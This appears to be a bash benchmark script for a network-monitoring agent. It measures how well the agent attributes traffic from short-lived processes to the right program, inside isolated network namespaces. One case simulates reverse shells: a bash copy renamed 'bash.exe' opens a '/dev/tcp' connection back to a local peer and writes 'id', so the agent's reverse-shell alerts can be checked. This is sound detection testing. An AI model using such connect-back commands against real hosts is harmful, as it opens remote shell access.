#!/usr/bin/env bash
# Owner attribution on the running agent: which program does it name for traffic that short-lived
# programs make?
#
# Two network namespaces joined by a veth pair: the agent captures in the first, where the programs
# of each case run; their peers listen in the second. Each case gets a fresh agent; once the case
# is done the agent is stopped cleanly (which writes the flows still open) and its database is read:
# per case, the share named with the real program, with "pid:N" and "unknown".
#
# Cases:
#   new-processes   N HTTP requests, each by a new curl process that waits HOLD_MS for its answer
#                   (alive at the next reading of the socket tables), RATE processes a second
#   one-process     N connections by one python3 process that closes each at once
#   udp-new         N DNS queries, each by a new python3 process that waits HOLD_MS for its answer
#   reverse-shell   SHELLS fresh copies of bash named bash.exe, each connecting back to the peer
#                   (exec 3<>/dev/tcp/...), writing once and waiting for the peer, which holds 2 s
#   short-lived     SHORT_N TCP connections, each by a new process (bench/spawn_clients, exec'd
#                   afresh) that connects, writes one line and exits at once, SHORT_RATE a second
#   short-lived-udp the same with one UDP datagram each
#   bash-udp        SHELLS fresh copies of bash.exe, each sending one query through bash's own
#                   /dev/udp and exiting at once (not in the default list)
#   connection-rate FAST_RATE new TCP connections a second for FAST_S seconds from FAST_PROCESSES
#                   long-lived processes (bench/connect_clients) against its own peer, each flow
#                   to be named connect_clients; prints the agent's CPU over the run (% of a core)
#   comm-differs    programs whose short name and executable differ: one python3 started through its
#                   link (short name python3, executable python3.11) making N connections, N/4 more
#                   such processes of one connection each, and N/4 of a copy whose long name the
#                   kernel cuts (corvantide-long-named-client); each must be stored under one name
# TCP cases count flows (table `connections`); the UDP case counts packets (table `app_stats`),
# since the agent keeps no UDP flows.
#
# Usage (root): bench/owner_attribution.sh [agent binary]   (default build/release/corvantide-agent)
# Environment: CASES (all eight), N (200), RATE (20), HOLD_MS (200), SHELLS (10), SHORT_N (1000),
# SHORT_RATE (200), FAST_RATE (2000), FAST_S (10), FAST_PROCESSES (4), CORVANTIDE_EBPF (passed on
# to the agent; "off" forces the socket-table path).
# The shell loops start each process through `ip netns exec`, which alone takes tens of
# milliseconds under load, so RATE stays low; the short-lived cases start theirs from one spawner
# inside the namespace, which keeps SHORT_RATE and prints the rate it reached.
set -euo pipefail

here=$(cd "$(dirname "$0")/.." && pwd)
agent=$(realpath "${1:-$here/build/release/corvantide-agent}")
cases=${CASES:-new-processes one-process udp-new reverse-shell short-lived short-lived-udp connection-rate comm-differs}
short_n=${SHORT_N:-1000}
short_rate=${SHORT_RATE:-200}
spawner=$(dirname "$agent")/bench/spawn_clients
connector=$(dirname "$agent")/bench/connect_clients
fast_rate=${FAST_RATE:-2000}
fast_s=${FAST_S:-10}
fast_processes=${FAST_PROCESSES:-4}
n=${N:-200}
rate=${RATE:-20}
hold_ms=${HOLD_MS:-200}
shells=${SHELLS:-10}
python=$(command -v python3)
python=$(realpath "$python")
case $python in /usr/*) ;; *) python=$(realpath /usr/bin/python3) ;; esac

[ "$(id -u)" = 0 ] || { echo "owner_attribution: needs root (network namespaces)" >&2; exit 1; }
[ -x "$agent" ] || { echo "owner_attribution: no agent at $agent" >&2; exit 1; }
[ -x "$spawner" ] || { echo "owner_attribution: no spawner at $spawner (build with -DCORVANTIDE_BENCH=ON)" >&2; exit 1; }
[ -x "$connector" ] || { echo "owner_attribution: no client at $connector (build with -DCORVANTIDE_BENCH=ON)" >&2; exit 1; }
for tool in ip curl sqlite3 "$python"; do
    command -v "$tool" >/dev/null || { echo "owner_attribution: $tool is missing" >&2; exit 1; }
done

tag=$$
ns_a=cvoa$tag
ns_b=cvob$tag
work=$(mktemp -d "${TMPDIR:-/tmp}/corvantide-owners.XXXXXX")
agent_pid=
peer_pids=()

stop_agent() {
    [ -n "$agent_pid" ] || return 0
    kill -TERM "$agent_pid" 2>/dev/null || true
    wait "$agent_pid" 2>/dev/null || true
    agent_pid=
}
cleanup() {
    stop_agent
    local p
    for p in "${peer_pids[@]}"; do kill "$p" 2>/dev/null || true; done
    for p in $(ip netns pids "$ns_a" 2>/dev/null) $(ip netns pids "$ns_b" 2>/dev/null); do kill "$p" 2>/dev/null || true; done
    ip netns del "$ns_a" 2>/dev/null || true
    ip netns del "$ns_b" 2>/dev/null || true
    rm -rf "$work"
}
trap cleanup EXIT
trap 'exit 130' INT TERM

ip netns add "$ns_a"
ip netns add "$ns_b"
ip link add cvoA$tag netns "$ns_a" type veth peer name cvoB$tag netns "$ns_b"
for ns in "$ns_a" "$ns_b"; do
    ip netns exec "$ns" sysctl -qw net.ipv6.conf.all.disable_ipv6=1 net.ipv6.conf.default.disable_ipv6=1
    ip -n "$ns" link set lo up
done
ip -n "$ns_a" addr add 198.18.0.1/24 dev cvoA$tag
ip -n "$ns_b" addr add 198.18.0.2/24 dev cvoB$tag
ip -n "$ns_a" link set cvoA$tag up
ip -n "$ns_b" link set cvoB$tag up

cat > "$work/peer.py" <<'EOF'
# TCP: each connection is read once, answered after the hold and closed; UDP: each datagram is
# answered after the hold.
import socket, sys, threading, time
kind, port, hold = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]) / 1000.0
if kind == "tcp":
    s = socket.socket()
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.bind(("198.18.0.2", port))
    s.listen(1024)
    def serve(c):
        with c:
            try:
                if c.recv(4096):
                    time.sleep(hold)
                    c.sendall(b"HTTP/1.0 200 OK\r\nContent-Length: 2\r\n\r\nok")
            except OSError:
                pass
    while True:
        c, _ = s.accept()
        threading.Thread(target=serve, args=(c,), daemon=True).start()
else:
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.bind(("198.18.0.2", port))
    def answer(data, addr):
        time.sleep(hold)
        s.sendto(data[:2] + b"\x81\x80" + data[4:], addr)
    while True:
        data, addr = s.recvfrom(4096)
        threading.Thread(target=answer, args=(data, addr), daemon=True).start()
EOF

cat > "$work/one_process.py" <<'EOF'
import socket, sys
done = 0
for i in range(int(sys.argv[1])):
    try:
        with socket.create_connection(("198.18.0.2", 9100), timeout=5) as c:
            c.sendall(b"hello")
            c.recv(64)
        done += 1
    except OSError:
        pass
print(done)
EOF

cat > "$work/udp_query.py" <<'EOF'
import socket
s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
s.settimeout(3)
s.sendto(b"\x12\x34\x01\x00\x00\x01\x00\x00\x00\x00\x00\x00\x07example\x03com\x00\x00\x01\x00\x01", ("198.18.0.2", 53))
try:
    s.recv(512)
except OSError:
    pass
EOF

mkdir -p "$work/tools"
cp /bin/bash "$work/tools/bash.exe"
cp "$python" "$work/tools/corvantide-long-named-client"
sed 's/9100/9300/' "$work/one_process.py" > "$work/one_process_long.py"

# The hold of the one-process case is 0: its connections close at once.
ip netns exec "$ns_b" "$python" "$work/peer.py" tcp 9100 0 &
peer_pids+=($!)
ip netns exec "$ns_b" "$python" "$work/peer.py" tcp 8080 "$hold_ms" &
peer_pids+=($!)
ip netns exec "$ns_b" "$python" "$work/peer.py" tcp 6666 2000 &
peer_pids+=($!)
ip netns exec "$ns_b" "$python" "$work/peer.py" udp 53 "$hold_ms" &
peer_pids+=($!)
ip netns exec "$ns_b" "$python" "$work/peer.py" tcp 9200 0 &
peer_pids+=($!)
ip netns exec "$ns_b" "$python" "$work/peer.py" tcp 9300 0 &
peer_pids+=($!)
ip netns exec "$ns_b" "$python" "$work/peer.py" udp 9201 0 &
peer_pids+=($!)
cp "$spawner" "$work/tools/spawn_clients"
cp "$connector" "$work/tools/connect_clients"
ip netns exec "$ns_b" "$work/tools/connect_clients" --serve 198.18.0.2 9400 &
peer_pids+=($!)

start_agent() {
    local dir=$1
    mkdir -p "$dir"
    (cd "$dir" && exec ip netns exec "$ns_a" env -i PATH=/usr/sbin:/usr/bin:/sbin:/bin HOME="$dir" \
        XDG_CONFIG_HOME="$dir/.config" NO_COLOR=1 ${CORVANTIDE_EBPF:+CORVANTIDE_EBPF=$CORVANTIDE_EBPF} \
        "$agent" > "$dir/agent.out" 2> "$dir/agent.err") &
    agent_pid=$!
    local i
    for ((i = 0; i < 900; i++)); do
        grep -qF "✅ Capture prête" "$dir/agent.out" 2>/dev/null && break
        sleep 0.1
    done
    grep -qF "✅ Capture prête" "$dir/agent.out" || { echo "capture did not start" >&2; tail -20 "$dir/agent.out" >&2; exit 1; }
    # The process monitor's first scans are done: what runs later is new to it.
    sleep 2
}

# Prints "total named pid unknown" for the rows of `where` in table `connections`, or for the
# packets of table `app_stats` when the case counts packets.
tally() {
    local db=$1 kind=$2 pattern=$3 where=${4:-1}
    if [ "$kind" = flows ]; then
        sqlite3 -readonly "$db" "SELECT COUNT(*),
            SUM(process_name LIKE '$pattern'), SUM(process_name LIKE 'pid:%'), SUM(process_name = 'unknown')
            FROM connections WHERE $where" | tr '|' ' '
    else
        sqlite3 -readonly "$db" "SELECT SUM(packets_sent + packets_recv),
            SUM(CASE WHEN process_name LIKE '$pattern' THEN packets_sent + packets_recv ELSE 0 END),
            SUM(CASE WHEN process_name LIKE 'pid:%' THEN packets_sent + packets_recv ELSE 0 END),
            SUM(CASE WHEN process_name = 'unknown' THEN packets_sent + packets_recv ELSE 0 END)
            FROM app_stats" | tr '|' ' '
    fi
}

report() {
    local name=$1 unit=$2 total=$3 named=$4 pid=$5 unknown=$6
    total=${total:-0}
    if [ "$total" -eq 0 ]; then
        echo "$name: no $unit stored"
        return
    fi
    awk -v c="$name" -v u="$unit" -v t="$total" -v a="${named:-0}" -v p="${pid:-0}" -v k="${unknown:-0}" 'BEGIN {
        printf "%-14s %6d %s: named %6.2f %%, pid:N %6.2f %%, unknown %6.2f %%, other %6.2f %%\n",
            c, t, u, 100 * a / t, 100 * p / t, 100 * k / t, 100 * (t - a - p - k) / t }'
}

pause=$(awk -v r="$rate" 'BEGIN { printf "%.4f", 1 / r }')
echo "agent: $agent; eBPF: ${CORVANTIDE_EBPF:-as the agent decides}; N=$n RATE=$rate/s HOLD_MS=$hold_ms"
for c in $cases; do
    dir=$work/$c
    start_agent "$dir"
    t0=$SECONDS
    case $c in
        new-processes)
            clients=()
            for ((i = 0; i < n; i++)); do
                ip netns exec "$ns_a" curl -s -o /dev/null --max-time 10 http://198.18.0.2:8080/ &
                clients+=($!)
                sleep "$pause"
            done
            wait "${clients[@]}" || true
            ;;
        one-process)
            ip netns exec "$ns_a" "$python" "$work/one_process.py" "$n" > /dev/null
            ;;
        udp-new)
            for ((i = 0; i < n; i++)); do
                ip netns exec "$ns_a" "$python" "$work/udp_query.py" &
                sleep "$pause"
            done
            sleep 4
            ;;
        reverse-shell)
            for ((i = 0; i < shells; i++)); do
                ip netns exec "$ns_a" "$work/tools/bash.exe" -c \
                    'exec 3<>/dev/tcp/198.18.0.2/6666; echo id >&3; read -t 3 -u 3 x; true' 2>/dev/null &
                sleep 0.3
            done
            sleep 3
            ;;
        short-lived)
            ip netns exec "$ns_a" "$work/tools/spawn_clients" "$short_n" "$short_rate" tcp 198.18.0.2 9200 || true
            sleep 2
            ;;
        bash-udp)
            for ((i = 0; i < shells; i++)); do
                ip netns exec "$ns_a" "$work/tools/bash.exe" -c 'echo q > /dev/udp/198.18.0.2/53' 2>/dev/null &
                sleep 0.3
            done
            sleep 3
            ;;
        short-lived-udp)
            ip netns exec "$ns_a" "$work/tools/spawn_clients" "$short_n" "$short_rate" udp 198.18.0.2 9201 || true
            sleep 2
            ;;
        connection-rate)
            capturing=$(pgrep -P "$agent_pid" -x corvantide-agen || echo "$agent_pid")
            ticks0=$(awk '{ print $14 + $15 }' /proc/"$capturing"/stat)
            wall0=$(date +%s.%N)
            ip netns exec "$ns_a" "$work/tools/connect_clients" "$fast_rate" "$fast_s" 198.18.0.2 9400 \
                "$fast_processes" || true
            ticks1=$(awk '{ print $14 + $15 }' /proc/"$capturing"/stat)
            wall1=$(date +%s.%N)
            echo "               agent CPU over the run: $(awk -v t0="$ticks0" -v t1="$ticks1" -v a="$wall0" -v b="$wall1" \
                -v hz="$(getconf CLK_TCK)" 'BEGIN { printf "%.1f %% of a core", 100 * (t1 - t0) / hz / (b - a) }')"
            sleep 2
            ;;
        comm-differs)
            ip netns exec "$ns_a" /usr/bin/python3 "$work/one_process.py" "$n" > /dev/null
            clients=()
            for ((i = 0; i < n / 4; i++)); do
                ip netns exec "$ns_a" /usr/bin/python3 "$work/one_process.py" 1 > /dev/null &
                clients+=($!)
                ip netns exec "$ns_a" "$work/tools/corvantide-long-named-client" "$work/one_process_long.py" 1 > /dev/null &
                clients+=($!)
                sleep "$pause"
            done
            wait "${clients[@]}" || true
            ;;
        *) echo "unknown case $c" >&2; exit 1 ;;
    esac
    took=$((SECONDS - t0))
    sleep 1
    stop_agent
    db=$dir/corvantide.db
    case $c in
        new-processes) report "$c" flows $(tally "$db" flows 'curl' 'dst_port = 8080 OR src_port = 8080') ;;
        one-process) report "$c" flows $(tally "$db" flows 'python3%' 'dst_port = 9100 OR src_port = 9100') ;;
        udp-new) report "$c" packets $(tally "$db" packets 'python3%') ;;
        short-lived) report "$c" flows $(tally "$db" flows 'spawn_clients' 'dst_port = 9200 OR src_port = 9200') ;;
        short-lived-udp) report "$c" packets $(tally "$db" packets 'spawn_clients') ;;
        connection-rate) report "$c" flows $(tally "$db" flows 'connect_clients' 'dst_port = 9400 OR src_port = 9400') ;;
        bash-udp) report "$c" packets $(tally "$db" packets 'bash.exe') ;;
        comm-differs)
            report "$c" flows $(tally "$db" flows 'python3' 'dst_port = 9100 OR src_port = 9100')
            report "$c-long" flows $(tally "$db" flows 'corvantide-long-named-client' 'dst_port = 9300 OR src_port = 9300')
            echo "               names of their flows: $(sqlite3 -readonly "$db" "SELECT group_concat(n, ', ') FROM
                (SELECT DISTINCT process_name AS n FROM connections WHERE dst_port IN (9100, 9300) OR src_port IN (9100, 9300))")"
            echo "               their app_stats rows: $(sqlite3 -readonly "$db" "SELECT group_concat(process_name, ', ') FROM app_stats
                WHERE process_name LIKE 'python3%' OR process_name LIKE 'corvantide-%'")"
            ;;
        reverse-shell)
            report "$c" flows $(tally "$db" flows 'bash.exe' 'dst_port = 6666 OR src_port = 6666')
            alerts=$(sqlite3 -readonly "$db" "SELECT COUNT(*) FROM threat_alerts WHERE category = 'reverse_shell' AND process_name = 'bash.exe'")
            echo "               reverse-shell alerts named bash.exe: $alerts (one per peer and 120 s by design)"
            ;;
    esac
    echo "               (case ran ${took}s; load: $(cut -d' ' -f1-3 /proc/loadavg))"
done
echo "load: $(uptime)"
